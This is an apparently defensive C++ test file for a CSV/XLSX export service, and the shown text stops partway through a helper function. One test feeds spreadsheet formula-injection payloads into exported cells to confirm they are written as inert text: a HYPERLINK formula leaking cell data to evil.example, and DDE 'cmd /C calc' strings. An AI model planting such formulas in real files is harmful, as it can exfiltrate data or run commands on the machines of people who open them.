/*
 * Checks the export service end to end. It reads the CSV back for its byte-order mark, CR LF
 * records, quoting, "label（code）" cells and text that would run as a formula. It checks file names
 * that never overwrite within a minute, even while another writer takes names. It checks the
 * seven-sheet workbook with its styles, widths, typed cells, cell-length cut and XML-unsafe
 * characters. It also covers a missing workbook writer, folders that cannot be made or written,
 * progress and cancelling, and waiting out a locked database. The fixture fixes the clock, so
 * every file name carries the same "_20260513_1000" minute part. Tests that read files back are
 * skipped when the reader helper is missing.
 */
#include "support/report_fixture.h"
#include "support/temp_data_root.h"
#include "support/xlsx_reader.h"

#include "tessary/core/clock.h"
#include "tessary/core/logging.h"
#include "tessary/core/models.h"
#include "tessary/db/db.h"
#include "tessary/services/export_service.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>

#include <gtest/gtest.h>

#include <sqlite3.h>

#include <cerrno>
#include <chrono>
#include <cstdio>
#include <thread>

using namespace tessary;
using tessary::test::IncidentSeed;
using tessary::test::insert_incident;

namespace {

// Double quotes inside a field force quoting, and each is written doubled.
const QString TITLE_WITH_QUOTE = QStringLiteral("Re: \"至急\" 契約書の確認");
// CR LF, LF and a comma inside one field, which must come back exactly as stored.
const QString BODY_WITH_BREAKS = QStringLiteral("一行目\r\n二行目, カンマ入り\n三行目");

class ExportServiceTest : public tessary::test::TempDataRoot
{
protected:
    // The fixed clock makes file names and day counts the same on every run. m_missing is empty
    // when the read-back helper is available, and otherwise holds the reason to skip.
    void SetUp() override
    {
        TempDataRoot::SetUp();
        clock::set_fixed(QDateTime(QDate(2026, 5, 13), QTime(10, 0, 30)));
        m_missing = test::export_reader_missing();
    }
    void TearDown() override
    {
        // Clears any forced writer state so one test switching the writer off cannot change later
        // ones.
        set_excel_available_override(std::nullopt);
        TempDataRoot::TearDown();
    }

    QString exports() const { return QDir(cfg.resolved_data_root()).filePath("exports"); }
    QStringList files_in(const QString& dir) const
    {
        // Hidden files are listed too, so a leftover dot or temporary file shows up in the counts;
        // names are sorted.
        return QDir(dir).entryList(QDir::Files | QDir::Hidden, QDir::Name);
    }

    QString m_missing;
};

// Expands to an if without braces, so it must stand as a whole statement with no else after it.
#define REQUIRE_READER()                                                                          \
    if (!m_missing.isEmpty())                                                                     \
    GTEST_SKIP() << m_missing.toStdString()

#define REQUIRE_XLSX()                                                                            \
    if (!is_excel_available())                                                                    \
    GTEST_SKIP() << "built without the .xlsx writer"

// Non-string values, such as numbers or null cells, become empty strings.
QStringList strings_of(const QJsonValue& v)
{
    QStringList out;
    for (const QJsonValue& x : v.toArray())
        out << x.toString();
    return out;
}

// The visible header of each column is the second part of its INCIDENT_COLUMNS entry.
QStringList incident_headers()
{
    QStringList headers;
    for (const auto& c : INCIDENT_COLUMNS)
        headers << c.second;
    return headers;
}

// A missing sheet records a failure and gives an empty object, so later checks on it fail instead
// of crashing.
QJsonObject sheet(const QJsonObject& book, const QString& title)
{
    for (const QJsonValue& s : book.value("sheets").toArray())
        if (s.toObject().value("title").toString() == title)
            return s.toObject();
    ADD_FAILURE() << "no sheet " << title.toStdString();
    return {};
}

// Converts a sheet's stored column width into the width a spreadsheet shows, the unit the
// expectations below use.
double width(const QJsonObject& s, const char* column)
{
    return test::displayed_width(s.value("widths").toObject().value(column).toDouble());
}

} // namespace

TEST_F(ExportServiceTest, CsvReadsBackWithTheHeadersLabelsAndQuoting)
{
    REQUIRE_READER();
    insert_incident(cfg, {.incident_no = "INQ-2026-0001", .title = TITLE_WITH_QUOTE,
                          .source_type = "outlook", .received_at = "2026-05-12T09:15:00",
                          .priority = std::nullopt, .due_date = "2026-05-20",
                          .status = "legal_working", .body_text = BODY_WITH_BREAKS,
                          .source_subject = "契約書の確認", .source_sender = "sato@example.co.jp",
                          .source_received_at = "2026-05-12T08:59:00+09:00", .visible_files = 2,
                          .hidden_files = 1});
    // Status and waiting-on codes that have no label, to show the fallback in both columns.
    insert_incident(cfg, {.incident_no = "INQ-2026-0002", .received_at = "2026-05-11T09:00:00",
                          .status = "mystery", .waiting_on = "someone"});
    insert_incident(cfg, {.incident_no = "INQ-2026-0003", .received_at = "2026-05-10T09:00:00",
                          .status = "completed", .completed_at = "2026-05-11T10:00:00"});

    logging::LogCapture log;
    const QString path = export_incidents_csv(cfg);
    EXPECT_EQ(path, QDir(exports()).filePath("Quorin_Inbox_受付一覧_20260513_1000.csv"));
    // The log names the path and counts every incident, completed ones included.
    EXPECT_TRUE(log.contains("CSV exported: " + path + " (3 rows)"));

    const QJsonObject csv = test::read_csv_export(path);
    EXPECT_TRUE(csv.value("bom").toBool());
    EXPECT_TRUE(csv.value("terminators_ok").toBool()) << "every record must end with CR LF";
    const QJsonArray records = csv.value("records").toArray();
    // The header record plus one record per incident.
    ASSERT_EQ(records.size(), 4);
    EXPECT_EQ(strings_of(records.at(0)), incident_headers());

    const QStringList first = strings_of(records.at(1));
    // One field per incident column; the indices below follow that order.
    ASSERT_EQ(first.size(), 20);
    EXPECT_EQ(first.at(0), "INQ-2026-0001");
    EXPECT_EQ(first.at(1), "2026-05-12T09:15:00");
    EXPECT_EQ(first.at(2), TITLE_WITH_QUOTE);
    EXPECT_EQ(first.at(4), QString()); // NULL priority
    EXPECT_EQ(first.at(8), "Outlook（outlook）");
    EXPECT_EQ(first.at(10), "法務対応中（legal_working）");
    EXPECT_EQ(first.at(11), "法務対応中（legal）");
    EXPECT_EQ(first.at(12), "2026-05-20");
    EXPECT_EQ(first.at(14), QString());
    // Only the two visible files are counted, the hidden one is not.
    EXPECT_EQ(first.at(15), "2");
    EXPECT_EQ(first.at(18), "2026-05-12T08:59:00+09:00");
    EXPECT_EQ(first.at(19), BODY_WITH_BREAKS);
    const QStringList second = strings_of(records.at(2));
    EXPECT_EQ(second.at(10), "mystery（mystery）"); // a code without label in both places
    EXPECT_EQ(second.at(11), "someone（someone）");

    // Quoting only where needed: plain fields stay bare, a quote is doubled.
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QString raw = QString::fromUtf8(f.readAll());
    // A plain field sits bare between commas; quotes appear only around fields that need them.
    EXPECT_TRUE(raw.contains(",契約審査,"));
    EXPECT_TRUE(raw.contains("\"Re: \"\"至急\"\" 契約書の確認\""));

    // With false, the completed incident is left out: header plus two rows. The same minute gives
    // the "__1" name.
    const QString open_only = export_incidents_csv(cfg, false);
    EXPECT_EQ(QFileInfo(open_only).fileName(), "Quorin_Inbox_受付一覧_20260513_1000__1.csv");
    EXPECT_EQ(test::read_csv_export(open_only).value("records").toArray().size(), 3);
}

// Title, requester, subject and body come from outside mails: a cell a spreadsheet would run as
// a formula is written as text. Numbers and dates the program writes keep their form.
TEST_F(ExportServiceTest, CsvCellsThatWouldRunAsFormulasAreWrittenAsText)
{
    REQUIRE_READER();
    const struct
    {
        QString text, written;
    } cases[] = {
        {QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"開く\")"),
         QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1,\"開く\")")},
        {QStringLiteral("+81 3 1234 5678"), QStringLiteral("'+81 3 1234 5678")},
        {QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
        {QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0")},
        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
        {QStringLiteral("\r\n=1+1"), QStringLiteral("'\r\n=1+1")},
        {QStringLiteral("a=1+1"), QStringLiteral("a=1+1")},
        {QStringLiteral(" =1+1"), QStringLiteral(" =1+1")},
        {QStringLiteral("＝全角は数式にならない"), QStringLiteral("＝全角は数式にならない")},
    };
    int n = 0;
    for (const auto& c : cases)
        insert_incident(cfg, {.incident_no = QStringLiteral("INQ-2026-%1").arg(++n, 4, 10, QLatin1Char('0')),
                              .title = c.text, .requester_name = c.text,
                              .received_at = QStringLiteral("2026-05-12T09:%1:00").arg(50 - n), // listed newest first
                              .due_date = "2026-05-20", .body_text = c.text, .source_subject = c.text,
                              .visible_files = 2});

    const QJsonArray records = test::read_csv_export(export_incidents_csv(cfg)).value("records").toArray();
    ASSERT_EQ(records.size(), int(std::size(cases)) + 1);
    for (int i = 0; i < int(std::size(cases)); ++i) {
        const QStringList row = strings_of(records.at(i + 1));
        SCOPED_TRACE(cases[i].text.toStdString());
        for (const int column : {2, 5, 16, 19}) // title, requester, subject, body
            EXPECT_EQ(row.at(column), cases[i].written) << column;
        // Values the program writes itself, such as times, dates and counts, get no quote even
        // though they contain '-'.
        EXPECT_EQ(row.at(1), QStringLiteral("2026-05-12T09:%1:00").arg(49 - i));
        EXPECT_EQ(row.at(12), "2026-05-20");
        EXPECT_EQ(row.at(15), "2");
    }
}

// Another instance takes the name twice while this export is being published: the next name
// is counted from the one asked for ("__2"), never from an already numbered one ("__1__1").
TEST_F(ExportServiceTest, NamesTakenDuringPublishingAreCountedFromTheOriginal)
{
    insert_incident(cfg, {});
    const QString stem = QDir(exports()).filePath("Quorin_Inbox_受付一覧_20260513_1000");
    QStringList tried;
    // Called with each candidate path just before publishing. The first two calls create that file
    // with NewOnly, as another writer would.
    detail::set_before_publish_for_tests([&](const QString& path) {
        tried << QFileInfo(path).fileName();
        if (tried.size() <= 2) { // the other instance gets there first
            QFile other(path);
            // A failing ASSERT here returns only from the hook, not from the test.
            ASSERT_TRUE(other.open(QIODevice::WriteOnly | QIODevice::NewOnly));
            other.write("other instance");
        }
    });
    const QString path = export_incidents_csv(cfg);
    // Cleared so later exports publish without the hook.
    detail::set_before_publish_for_tests({});

    // The taken names are skipped by counting on from the base name, giving __2 and never a suffix
    // on a suffix.
    EXPECT_EQ(path, stem + "__2.csv");
    EXPECT_EQ(tried, QStringList({"Quorin_Inbox_受付一覧_20260513_1000.csv",
                                  "Quorin_Inbox_受付一覧_20260513_1000__1.csv",
                                  "Quorin_Inbox_受付一覧_20260513_1000__2.csv"}));
    for (const QString& taken : QStringList{stem + ".csv", stem + "__1.csv"}) {
        QFile f(taken);
        ASSERT_TRUE(f.open(QIODevice::ReadOnly));
        EXPECT_EQ(f.readAll(), "other instance") << "replaced: " << taken.toStdString();
    }
    // The two files the other writer made plus this export, with no temporary file left.
    EXPECT_EQ(files_in(exports()).size(), 3) << files_in(exports()).join(", ").toStdString();
}

TEST_F(ExportServiceTest, ExportsInTheSameMinuteNeverOverwrite)
{
    insert_incident(cfg, {});
    QStringList kinds = {"csv"};
    if (is_excel_available())
        kinds << "xlsx";
    for (const QString& kind : kinds) {
        SCOPED_TRACE(kind.toStdString());
        auto run = [&] {
            // Both kinds share the same naming, checked once per kind with the same minute.
            return kind == "csv" ? export_incidents_csv(cfg) : export_management_excel(cfg);
        };
        const QString label = kind == "csv" ? "受付一覧" : "管理レポート";
        const QString stem = "Quorin_Inbox_" + label + "_20260513_1000";
        EXPECT_EQ(QFileInfo(run()).fileName(), stem + "." + kind);
        // A second export in the same minute gets "__1" instead of replacing the first.
        EXPECT_EQ(QFileInfo(run()).fileName(), stem + "__1." + kind);
        // A file someone else left under the next name is kept as it is.
        const QString taken = QDir(exports()).filePath(stem + "__2." + kind);
        // write_file takes a path relative to the temporary root, hence the conversion.
        write_file(QDir(m_tmp.path()).relativeFilePath(taken), "earlier export");
        EXPECT_EQ(QFileInfo(run()).fileName(), stem + "__3." + kind);
        QFile earlier(taken);
        ASSERT_TRUE(earlier.open(QIODevice::ReadOnly));
        EXPECT_EQ(earlier.readAll(), "earlier export");
    }
    for (const QString& name : files_in(exports()))
        EXPECT_FALSE(name.endsWith(".part")) << "temporary file left: " << name.toStdString();
}

TEST_F(ExportServiceTest, WorkbookHasSevenStyledSheetsWithWidthsAndTypedCells)
{
    REQUIRE_READER();
    REQUIRE_XLSX();
    const QString long_title(100, QChar(u'審'));
    // Overdue, on hold, stale, with a form feed and a NUL in the title and a tab in the body.
    QString dirty_title = QStringLiteral("前\f後");
    // Everywhere else a NUL is put in the title to prove it is dropped from the workbook.
    if (!on_postgresql()) // a server's text cannot hold a NUL at all
        dirty_title += QChar(0);
    dirty_title += QStringLiteral("末");
    // The requester is literal text shaped like the workbook's own character escape.
    insert_incident(cfg, {.incident_no = "INQ-2026-0001", .title = dirty_title,
                          .requester_name = "_x0041_ 様", .received_at = "2026-05-01T09:00:00",
                          .assigned_to = "佐藤", .due_date = "2026-05-10", .status = "on_hold",
                          .body_text = "列1\t列2\n次の行"});
    // A 100-character title for the width cap, an impossible due date, and an update nine days
    // before the fixed clock.
    insert_incident(cfg, {.incident_no = "INQ-2026-0002", .title = long_title,
                          .source_type = "slack", .received_at = "2026-05-02T09:00:00",
                          .due_date = "2026-02-30", .status = "legal_working",
                          .updated_at = "2026-05-04T09:00:00", .visible_files = 3});
    insert_incident(cfg, {.incident_no = "INQ-2026-0003", .received_at = "2026-05-03T09:00:00",
                          .assigned_to = "佐藤", .status = "completed",
                          .completed_at = "2026-05-12T09:00:00"});

    logging::LogCapture log;
    const QString path = export_management_excel(cfg);
    EXPECT_EQ(QFileInfo(path).fileName(), "Quorin_Inbox_管理レポート_20260513_1000.xlsx");
    EXPECT_TRUE(log.contains("Excel exported: " + path));

    const QJsonObject book = test::read_xlsx_export(path);
    QStringList titles;
    for (const QJsonValue& s : book.value("sheets").toArray())
        titles << s.toObject().value("title").toString();
    EXPECT_EQ(titles, (QStringList{"受付一覧", "期限超過", "7日以上更新なし", "担当者別",
                                   "依頼元別", "種別別", "待ち時間"}));
    const QList<QStringList> headers = {incident_headers(), OVERDUE_COLUMNS,  STALE_COLUMNS,
                                        ASSIGNEE_COLUMNS,   SOURCE_COLUMNS,   CATEGORY_COLUMNS,
                                        WAITING_TIME_COLUMNS};
    for (int i = 0; i < titles.size(); ++i) {
        SCOPED_TRACE(titles.at(i).toStdString());
        const QJsonObject s = sheet(book, titles.at(i));
        EXPECT_EQ(strings_of(s.value("rows").toArray().at(0)), headers.at(i));
        // Freezing at A2 keeps the header row in view while scrolling.
        EXPECT_EQ(s.value("freeze").toString(), "A2");
        EXPECT_FALSE(s.value("data_styled").toBool()) << "data cells carry no style";
        EXPECT_TRUE(s.value("auto_filter").isNull());
        for (const QJsonValue& st : s.value("header_style").toArray()) {
            const QJsonObject h = st.toObject();
            EXPECT_TRUE(h.value("bold").toBool());
            // Only the last six digits of each colour are compared, so a leading alpha part is
            // ignored.
            EXPECT_EQ(h.value("color").toString().right(6), "FFFFFF");
            EXPECT_EQ(h.value("fill").toString(), "solid");
            EXPECT_EQ(h.value("fg").toString().right(6), "263A58");
            EXPECT_EQ(h.value("vertical").toString(), "center");
        }
    }

    const QJsonObject list = sheet(book, "受付一覧");
    const QJsonArray rows = list.value("rows").toArray();
    ASSERT_EQ(rows.size(), 4);
    const QJsonArray oldest = rows.at(3).toArray(); // newest first
    EXPECT_EQ(oldest.at(2).toString(), "前後末");  // form feed and NUL removed
    // Stored escaped, so a spreadsheet does not decode the literal text to "A 様".
    EXPECT_TRUE(strings_of(book.value("raw_strings")).contains("_x005F_x0041_ 様"));
    EXPECT_EQ(oldest.at(10).toString(), "保留（on_hold）");
    EXPECT_EQ(oldest.at(19).toString(), "列1\t列2\n次の行");
    EXPECT_TRUE(oldest.at(15).isDouble()); // file_count stays a number
    EXPECT_EQ(oldest.at(15).toInt(), 0);
    EXPECT_TRUE(oldest.at(14).isNull());   // empty text gives an empty cell
    // The second incident's three visible files, as a number.
    EXPECT_EQ(rows.at(2).toArray().at(15).toInt(), 3);

    // Widths: 100 wide characters hit the cap; file_count keeps 8 + 2; 受付番号 values win.
    EXPECT_NEAR(width(list, "C"), 60.0, 0.15);
    EXPECT_NEAR(width(list, "P"), 10.0, 0.15);
    EXPECT_NEAR(width(list, "A"), 13.0 + 2.0, 0.15);
    const QJsonObject stale = sheet(book, "7日以上更新なし");
    EXPECT_NEAR(width(stale, "I"), 9 * 1.5 + 2.0, 0.15); // the header "更新からの経過日数"

    // Overdue: the on-hold one and the invalid date (listed, no overdue day count).
    const QJsonArray overdue = sheet(book, "期限超過").value("rows").toArray();
    // The header plus the invalid-date row and the on-hold row; the completed incident is not
    // listed.
    ASSERT_EQ(overdue.size(), 3);
    const QJsonArray invalid = overdue.at(1).toArray();
    EXPECT_EQ(invalid.at(0).toString(), "INQ-2026-0002");
    EXPECT_EQ(invalid.at(6).toString(), "2026-02-30");
    EXPECT_TRUE(invalid.at(7).isDouble());
    // Column 7 stays a number, 11 here, while the overdue day count beside it stays empty for a
    // date that does not exist.
    EXPECT_EQ(invalid.at(7).toInt(), 11);
    EXPECT_TRUE(invalid.at(8).isNull());
    EXPECT_TRUE(invalid.at(3).isNull()); // no assignee: empty
    const QJsonArray on_hold = overdue.at(2).toArray();
    EXPECT_EQ(on_hold.at(4).toString(), "保留（on_hold）");
    EXPECT_EQ(on_hold.at(5).toString(), "なし（none）");
    // Due three days before the fixed clock, so three days overdue even while on hold.
    EXPECT_EQ(on_hold.at(8).toInt(), 3);

    const QJsonArray stale_rows = stale.value("rows").toArray();
    ASSERT_EQ(stale_rows.size(), 2);
    EXPECT_EQ(stale_rows.at(1).toArray().at(0).toString(), "INQ-2026-0002");
    // Nine days between its last update and the fixed clock.
    EXPECT_EQ(stale_rows.at(1).toArray().at(8).toInt(), 9);

    const QJsonArray assignees = sheet(book, "担当者別").value("rows").toArray();
    ASSERT_EQ(assignees.size(), 3);
    EXPECT_EQ(assignees.at(1).toArray().at(0).toString(), "佐藤");
    EXPECT_EQ(assignees.at(1).toArray().at(6).toInt(), 1); // on hold
    EXPECT_EQ(assignees.at(1).toArray().at(9).toInt(), 1); // completed
    // Incidents without an assignee are gathered under one named row.
    EXPECT_EQ(assignees.at(2).toArray().at(0).toString(), "未割当");

    const QJsonArray sources = sheet(book, "依頼元別").value("rows").toArray();
    // The header plus one row per source type, as the empty-database test shows, with typed number
    // cells.
    ASSERT_EQ(sources.size(), 9);
    EXPECT_EQ(strings_of(sources.at(4)).at(0), "Slack");
    EXPECT_TRUE(sources.at(4).toArray().at(3).isDouble());
    EXPECT_EQ(sources.at(4).toArray().at(1).toInt(), 1);

    // Where the completed one waited: no logs, so all on 法務 from receipt and marked; the
    // Golden Week holidays of 4–6 May do not count.
    const QJsonArray waiting = sheet(book, "待ち時間").value("rows").toArray();
    // Five rows for each of the three periods, one more per period than an empty database gives.
    ASSERT_EQ(waiting.size(), 1 + 3 * 5);
    EXPECT_EQ(strings_of(waiting.at(1)).mid(0, 3), (QStringList{"今月", "待ち先", "法務"}));
    EXPECT_EQ(waiting.at(1).toArray().at(3).toInt(), 1);
    EXPECT_EQ(waiting.at(1).toArray().at(4).toDouble(), 4.0);
    EXPECT_EQ(waiting.at(1).toArray().at(5).toInt(), 4);
    EXPECT_EQ(waiting.at(1).toArray().at(6).toInt(), 1);
    EXPECT_EQ(strings_of(waiting.at(5)).mid(0, 3), (QStringList{"今月", "担当者（法務待ち）", "佐藤"}));
    EXPECT_EQ(waiting.at(5).toArray().at(4).toDouble(), 4.0);
}

TEST_F(ExportServiceTest, EmptyDatabaseGivesHeaderOnlyFiles)
{
    REQUIRE_READER();
    const QJsonObject csv = test::read_csv_export(export_incidents_csv(cfg));
    EXPECT_TRUE(csv.value("bom").toBool());
    // Only the header record, still behind the byte-order mark.
    ASSERT_EQ(csv.value("records").toArray().size(), 1);
    EXPECT_EQ(strings_of(csv.value("records").toArray().at(0)), incident_headers());

    if (!is_excel_available())
        return;
    const QJsonObject book = test::read_xlsx_export(export_management_excel(cfg));
    for (const QJsonValue& v : book.value("sheets").toArray()) {
        const QJsonObject s = v.toObject();
        const QJsonArray rows = s.value("rows").toArray();
        if (s.value("title").toString() == "待ち時間") {
            // Four parties for each of the three periods, every figure zero.
            ASSERT_EQ(rows.size(), 13);
            EXPECT_EQ(rows.at(1).toArray().at(0).toString(), "今月");
            EXPECT_EQ(rows.at(12).toArray().at(0).toString(), "今年");
            // The default of -1 makes a missing or non-numeric cell fail instead of reading as
            // zero.
            EXPECT_EQ(rows.at(1).toArray().at(3).toInt(-1), 0);
            continue;
        }
        if (s.value("title").toString() != "依頼元別") {
            EXPECT_EQ(rows.size(), 1) << s.value("title").toString().toStdString();
            continue;
        }
        // Each source type keeps its row with zero counts, in SourceType::ALL order, even with no
        // incidents.
        ASSERT_EQ(rows.size(), 9);
        for (int i = 1; i < rows.size(); ++i) {
            const QJsonArray r = rows.at(i).toArray();
            EXPECT_EQ(r.at(0).toString(), SourceType::label(SourceType::ALL.at(i - 1)));
            for (int c = 1; c < 4; ++c) {
                EXPECT_TRUE(r.at(c).isDouble());
                EXPECT_EQ(r.at(c).toInt(), 0);
            }
        }
    }
}

TEST_F(ExportServiceTest, WithoutTheWriterNothingIsWrittenAndCsvStillWorks)
{
    insert_incident(cfg, {});
    // Forces the writer to count as missing whether or not it was built in.
    set_excel_available_override(false);
    EXPECT_FALSE(is_excel_available());
    EXPECT_THROW(xlsx_writer_version(), ExcelNotAvailable);

    const QString fresh = path("fresh/out");
    try {
        export_management_excel(cfg, true, fresh);
        FAIL() << "expected ExcelNotAvailable";
    } catch (const ExcelNotAvailable& e) {
        EXPECT_STREQ(e.kind(), "ExcelNotAvailable");
        EXPECT_FALSE(e.message().isEmpty());
    }
    EXPECT_THROW(export_management_excel(cfg), ExcelNotAvailable);
    // The writer is checked before any folder is made: neither the given folder nor the default
    // exports folder exists afterwards.
    EXPECT_FALSE(QFileInfo::exists(fresh));
    EXPECT_FALSE(QFileInfo::exists(exports()));

    const QString csv = export_incidents_csv(cfg);
    EXPECT_TRUE(QFileInfo(csv).isFile());

    // Clearing the override brings back the real answer, and only a built-in writer gives a
    // version.
    set_excel_available_override(std::nullopt);
    if (is_excel_available()) {
        EXPECT_TRUE(xlsx_writer_version().startsWith("libxlsxwriter "));
    }
}

TEST_F(ExportServiceTest, FolderThatCannotBeCreatedOrWrittenGivesTheSystemError)
{
    insert_incident(cfg, {});
    // A data root below a regular file: the export folder cannot be created.
    InboxConfig blocked = cfg;
    write_file("plain_file", "x");
    // Only the data root moves under a regular file. The database path stays resolved to the real
    // one, so only folder creation fails.
    blocked.data_root = path("plain_file/data");
    blocked.db_path = cfg.resolved_db_path();
    EXPECT_THROW(get_export_dir(blocked), FileSystemError);
    EXPECT_THROW(export_incidents_csv(blocked), FileSystemError);
    if (is_excel_available()) {
        EXPECT_THROW(export_management_excel(blocked), FileSystemError);
    }
    // A given output folder below a regular file fails the same way.
    EXPECT_THROW(export_incidents_csv(cfg, true, path("plain_file/out")), FileSystemError);

    // A folder that exists but cannot be written (read-only for users; root needs a folder
    // no one may create files in).
    QString locked = path("locked");
    QDir().mkpath(locked);
    // Read and enter only, for the owner.
    QFile::setPermissions(locked, QFileDevice::ReadOwner | QFileDevice::ExeOwner);
    // If the probe can still write, permissions are not enforced for this user, and a system
    // folder stands in.
    if (QFile probe(locked + "/probe"); probe.open(QIODevice::WriteOnly)) {
        probe.remove();
        locked = "/sys";
        if (!QFileInfo(locked).isDir())
            GTEST_SKIP() << "no folder here refuses new files";
    }
    const QStringList before = files_in(locked);
    try {
        export_incidents_csv(cfg, true, locked);
        FAIL() << "expected FileSystemError";
    } catch (const FileSystemError& e) {
        EXPECT_TRUE(e.message().contains("ファイルを書き込めません")) << e.what();
    }
    if (is_excel_available()) {
        EXPECT_THROW(export_management_excel(cfg, true, locked), FileSystemError);
    }
    // A failed export leaves the folder's listing as it was, with no temporary file.
    EXPECT_EQ(files_in(locked), before);
    // Write access is given back so the temporary root can be removed.
    QFile::setPermissions(path("locked"), QFileDevice::ReadOwner | QFileDevice::WriteOwner |
                                              QFileDevice::ExeOwner);
}

TEST_F(ExportServiceTest, TextLongerThanACellIsCutBetweenCharactersWithAMarkerAndKeptWholeInCsv)
{
    REQUIRE_READER();
    REQUIRE_XLSX();
    const QString marker = QStringLiteral("…（以下省略）");
    // room is what is left of the 32767-character cell once the marker fits after the kept text.
    const int room = 32767 - int(marker.size());
    // Each body reaches past the cell's limit with a character that must stay whole at the cut.
    struct Case
    {
        const char* what;
        QString body;
        QString kept_end; // the text just before the marker
    };
    const QString family = QStringLiteral("👨‍👩‍👧");
    // In each case but "plain", a character that must stay whole lies across the cut. With room -
    // 1 letters, the two-unit emoji needs room + 1 units, so the cut falls before it and the kept
    // text ends in "aaaa". The combining and joined cases drop their whole cluster the same way.
    // The last case's precomposed letter ends at room - 1 and is kept.
    const Case cases[] = {
        {"plain", QString(39999, u'a') + QStringLiteral("終"), QStringLiteral("aaaa")},
        {"emoji across the limit", QString(room - 1, u'a') + QStringLiteral("😀") + QString(100, u'b'),
         QStringLiteral("aaaa")},
        {"combining marks", QString(room - 2, u'a') + QStringLiteral("ẹ́") + QString(100, u'b'),
         QStringLiteral("aaaa")},
        {"joined emoji", QString(room - 5, u'a') + family + QString(100, u'b'), QStringLiteral("aaaa")},
        {"fits before the marker", QString(room - 2, u'a') + QStringLiteral("é") + QString(100, u'b'),
         QStringLiteral("é")},
    };
    for (const Case& c : cases)
        insert_incident(cfg, {.title = QString::fromUtf8(c.what), .body_text = c.body});

    const QJsonArray records = test::read_csv_export(export_incidents_csv(cfg)).value("records").toArray();
    const QJsonArray rows = sheet(test::read_xlsx_export(export_management_excel(cfg)), "受付一覧").value("rows").toArray();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        QString cell;
        QString full;
        for (const QJsonValue& row : rows)
            if (row.toArray().at(2).toString() == QString::fromUtf8(c.what))
                cell = row.toArray().at(19).toString();
        for (const QJsonValue& record : records)
            if (record.toArray().at(2).toString() == QString::fromUtf8(c.what))
                full = record.toArray().at(19).toString();
        // The CSV has no cell limit and keeps the whole body.
        EXPECT_EQ(full, c.body);
        EXPECT_LE(cell.size(), 32767);
        ASSERT_TRUE(cell.endsWith(marker)) << cell.right(20).toStdString();
        const QString kept = cell.chopped(marker.size());
        EXPECT_TRUE(kept.endsWith(c.kept_end)) << kept.right(10).toStdString();
        // The kept text is an exact beginning of the body, with nothing altered before the marker.
        EXPECT_TRUE(c.body.startsWith(kept));
    }
}

TEST_F(ExportServiceTest, TextsNoXmlMayHoldStillGiveAWorkbookThatOpens)
{
    REQUIRE_READER();
    REQUIRE_XLSX();
    if (on_postgresql())
        GTEST_SKIP() << "the stored bytes are written with SQLite's own casts";
    // Stored as bytes, as other tools or older versions may have written them.
    struct Case
    {
        const char* what;
        QByteArray stored;
        QString shown;
    };
    // Each case name says what its stored text holds. Each invalid sequence and each character XML
    // cannot carry becomes U+FFFD. Control characters other than tab are removed, and valid text
    // is kept.
    const Case cases[] = {
        {"U+FFFE", "x\xEF\xBF\xBEy", QStringLiteral("x\uFFFDy")},
        {"U+FFFF", "x\xEF\xBF\xBFy", QStringLiteral("x\uFFFDy")},
        {"U+FDD0", "x\xEF\xB7\x90y", QStringLiteral("x\uFFFDy")},
        {"U+1FFFE", "x\xF0\x9F\xBF\xBEy", QStringLiteral("x\uFFFDy")},
        {"lone surrogate", "x\xED\xA0\x80y", QStringLiteral("x\uFFFDy")},
        {"invalid UTF-8", "x\xFF\xC3(y", QStringLiteral("x\uFFFD\uFFFD(y")},
        {"cut sequence at the end", "x\xE5\xA5", QStringLiteral("x\uFFFD")},
        {"controls", "a\x01" "b\x1F\x0B" "c\td", QStringLiteral("abc\td")},
        {"kept", "契約😀", QStringLiteral("契約😀")},
    };
    for (const Case& c : cases) {
        const qint64 id = insert_incident(cfg, {.title = QString::fromUtf8(c.what)});
        // CAST(? AS TEXT) stores the bytes unchanged as text, bypassing the program's own
        // encoding, in both body and requester. with_retry needs a result, hence the 0.
        db::with_retry(cfg, [&](db::Connection& conn) {
            conn.exec(QStringLiteral("UPDATE incidents SET body_text = CAST(? AS TEXT), requester_name = CAST(? AS TEXT)"
                                     " WHERE id = ?"),
                      {c.stored, c.stored, id});
            return 0;
        });
    }
    const QString path = export_management_excel(cfg);
    // A strict XML parser over every part of the package, then openpyxl.
    QProcess strict;
    // Any part that is not well-formed XML makes the script exit with an error, and its stderr is
    // shown.
    strict.start(QStringLiteral("/usr/bin/python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import sys, zipfile, xml.dom.minidom as m\n"
                                 "z = zipfile.ZipFile(sys.argv[1])\n"
                                 "[m.parseString(z.read(n)) for n in z.namelist() if n.endswith('.xml') or n.endswith('.rels')]\n"
                                 "print('well-formed')"),
                  path});
    ASSERT_TRUE(strict.waitForFinished(60000));
    EXPECT_EQ(strict.exitCode(), 0) << strict.readAllStandardError().toStdString();
    const QJsonArray rows = sheet(test::read_xlsx_export(path), "受付一覧").value("rows").toArray();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        bool found = false;
        for (const QJsonValue& row : rows) {
            if (row.toArray().at(2).toString() != QString::fromUtf8(c.what))
                continue;
            found = true;
            // Both text columns, body and requester, are cleaned the same way.
            EXPECT_EQ(row.toArray().at(19).toString(), c.shown);
            EXPECT_EQ(row.toArray().at(5).toString(), c.shown);
        }
        EXPECT_TRUE(found);
    }
}

namespace {

/// A few hundred incidents with long bodies, so an export spans many progress steps.
void seed_many(const InboxConfig& cfg, int n)
{
    // Received days cycle through 1 to 28. Every third incident, i % 3 == 0, is completed, so 1100
    // gives 367 completed and 733 open. Each body has a comma, quotes and a line break, so every
    // row needs quoting.
    for (int i = 0; i < n; ++i)
        insert_incident(cfg, {.received_at = QStringLiteral("2026-04-%1T09:00:00").arg(1 + i % 28, 2, 10, QLatin1Char('0')),
                              .status = i % 3 ? QStringLiteral("legal_working") : QStringLiteral("completed"),
                              .body_text = QStringLiteral("本文, \"引用\"\n二行目 %1").arg(i)});
}

// Empty when the file cannot be opened, so two missing files would still compare equal.
QByteArray bytes_of(const QString& path)
{
    QFile f(path);
